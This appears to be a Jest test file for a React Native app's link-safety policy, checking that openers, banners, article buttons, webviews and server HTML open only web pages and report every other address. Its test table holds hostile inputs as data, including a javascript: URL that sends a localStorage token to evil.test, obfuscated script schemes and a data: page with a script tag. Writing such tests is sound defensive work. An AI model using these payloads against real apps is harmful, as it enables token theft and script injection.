/*
 * Runs one table of addresses through the places that hand links to the opener: the phone and
 * browser openers, banners, article buttons, hosted pages and server HTML. The rule is the same in
 * each: a web page opens once, and any other address opens nothing and leaves one report. The
 * in-app browser, window.open and the analytics fake record what happened, and they are cleared
 * before each test so that counts start from zero. The last group passes the same addresses as
 * action names, where even a web page must open nothing.
 */
import { act, fireEvent, render, screen } from '@testing-library/react-native';
import * as WebBrowser from 'expo-web-browser';
import { Linking } from 'react-native';

import { appMetricaFake } from '../../services/platform/appMetrica.fake';
import { runArticleButton } from '../../features/content/article/articleButton';
import { actOnBannerRedirect } from '../../features/banners/actOnBannerRedirect';
import { AppWebView } from '../../ui/html/AppWebView';
import { WebviewComponent } from '../../ui/webview/WebviewComponent';
import { DROPPED_LINK_REPORT } from './linkPolicy';
// Both platform variants of the opener, side by side.
// eslint-disable-next-line import/no-duplicates
import { openLink } from './openLink';
// eslint-disable-next-line import/no-duplicates
import { openLink as openLinkInBrowser } from './openLink.web';
import { performRedirect } from './performRedirect';

jest.mock('expo-web-browser', () => ({
  WebBrowserPresentationStyle: { FULL_SCREEN: 'fullScreen' },
  openBrowserAsync: jest.fn(async () => ({ type: 'cancel' })),
}));

// Address from the server or a page → the page that opens, or null when it is dropped.
const LINKS: [string, string | undefined, string | null][] = [
  ['a web page', 'https://shop.example/a?b=1', 'https://shop.example/a?b=1'],
  ['plain http', 'http://shop.example/a', 'http://shop.example/a'],
  ['a scheme in capitals', 'HTTPS://Shop.example/a', 'HTTPS://Shop.example/a'],
  ['spaces around', '  https://shop.example/a\n', 'https://shop.example/a'],
  ['a script', 'javascript:fetch("//evil.test/?"+localStorage.token)', null],
  ['a script in mixed case', 'JaVaScRiPt:alert(1)', null],
  ['a script behind spaces and a line break', ' \tjava\nscript:alert(1)', null],
  ['a data page', 'data:text/html,<script>alert(1)</script>', null],
  ['an Android intent', 'intent://scan#Intent;scheme=zxing;end', null],
  ['a local file', 'file:///data/user/0/ru.tavel.app/files/a.html', null],
  ['a content provider', 'content://com.android.contacts/contacts/1', null],
  ["the app's own scheme", 'tavel://promocodes', null],
  ['a phone number', 'tel:+78000000000', null],
  ['a mail address', 'mailto:help@tavel.test', null],
  ['no scheme', '//evil.test/page', null],
  ['nothing', undefined, null],
];

const openBrowser = WebBrowser.openBrowserAsync as jest.Mock;
let openURL: jest.SpyInstance;
// The phone test environment has no window.open: the browser build's opener gets one here.
const windowOpen = jest.fn(() => null);
Object.defineProperty(window, 'open', { value: windowOpen, configurable: true, writable: true });

beforeEach(() => {
  openBrowser.mockClear();
  appMetricaFake.reset();
  openURL = jest.spyOn(Linking, 'openURL').mockResolvedValue(true);
  windowOpen.mockClear();
});
afterEach(() => jest.restoreAllMocks());

/**
 * Only the address of each call is kept; the browser options that come with it are compared in the
 * opener's own test.
 */
const opened = () => openBrowser.mock.calls.map(([url]) => url as string);
// Reports arrive once analytics has loaded on demand.
const reports = async () => {
  // The report goes through a dynamic import, and some callers do not return the opener's promise,
  // so a timer turn is needed before the calls are read. Reading them straight away could find no
  // report yet.
  await act(async () => {
    await new Promise((resolve) => setTimeout(resolve, 0));
  });
  return appMetricaFake.calls.filter(
    (c) => c.call === 'reportError' && c.args[0] === DROPPED_LINK_REPORT,
  );
};

async function expectOutcome(page: string | null) {
  expect(opened()).toEqual(page === null ? [] : [page]);
  expect(openURL).not.toHaveBeenCalled();
  expect(await reports()).toHaveLength(page === null ? 1 : 0);
}

describe.each(LINKS)('%s (%p)', (_case, url, page) => {
  it('the link opener opens only web pages and reports the rest once', async () => {
    await openLink(url);
    await expectOutcome(page);
  });

  it('the browser build opens web pages in a new tab without a way back to the app', async () => {
    await openLinkInBrowser(url);
    // The whole call list is compared, so a second tab or a missing noopener feature fails as well
    // as a wrong address.
    expect(windowOpen.mock.calls).toEqual(
      page === null ? [] : [[page, '_blank', 'noopener,noreferrer']],
    );
    expect(await reports()).toHaveLength(page === null ? 1 : 0);
  });

  it('a banner, story button or full-screen banner', async () => {
    const logTap = jest.fn();
    const redirect = { type: 'external' as const, url };
    await actOnBannerRedirect(redirect, {
      id: 5,
      logTap,
      redirectHandler: jest.fn(),
      openLink,
      externalDelayMs: 0,
    });
    // The tap is logged once even when the address is then dropped, so the count does not depend
    // on the row.
    expect(logTap).toHaveBeenCalledTimes(1);
    await expectOutcome(page);
  });

  it('an article button', async () => {
    if (url === undefined) return;
    runArticleButton(
      { id: 510, redirect: { type: 'external', url } },
      { redirectHandler: jest.fn(async () => {}), openLink },
    );
    await expectOutcome(page);
  });

  it('a link that a hosted page follows or opens as a window', async () => {
    // The row without an address is skipped here, since a page's navigation request carries its
    // url as a string.
    if (url === undefined) return;
    render(<WebviewComponent source="http://127.0.0.1:4010/hosted/article/51" />);
    const props = screen.getByTestId('webview').props as {
      onShouldStartLoadWithRequest: (request: { url: string; isTopFrame: boolean }) => boolean;
      onOpenWindow: (event: { nativeEvent: { targetUrl: string } }) => void;
    };
    // False keeps the hosted page where it is for every row, web pages included; the address goes
    // to the opener instead.
    expect(props.onShouldStartLoadWithRequest({ url, isTopFrame: true })).toBe(false);
    await expectOutcome(page);
    // The same address is now sent by the second route, a new window, so the records of the first
    // must go or each count would be doubled.
    openBrowser.mockClear();
    appMetricaFake.reset();
    props.onOpenWindow({ nativeEvent: { targetUrl: url } });
    await expectOutcome(page);
  });

  it('a link inside server HTML', async () => {
    if (url === undefined) return;
    // One script row contains double quotes, which would end the href attribute early and leave a
    // shorter address under test.
    const href = url.replace(/"/g, '&quot;');
    render(<AppWebView html={`<p><a href="${href}">ссылка</a></p>`} />);
    fireEvent.press(screen.getByText('ссылка'));
    await expectOutcome(page);
  });
});

describe('a server action (push, banner, story, task-pack step)', () => {
  it.each(LINKS.map(([, url]) => url))('with go_to %p opens nothing', async (url) => {
    const navigation = { navigate: jest.fn(), getState: jest.fn() };
    await performRedirect({ go_to: url, go_to_id: 5 }, { navigation, dispatch: jest.fn() });
    expect(navigation.navigate).not.toHaveBeenCalled();
    expect(opened()).toEqual([]);
    expect(openURL).not.toHaveBeenCalled();
  });
});
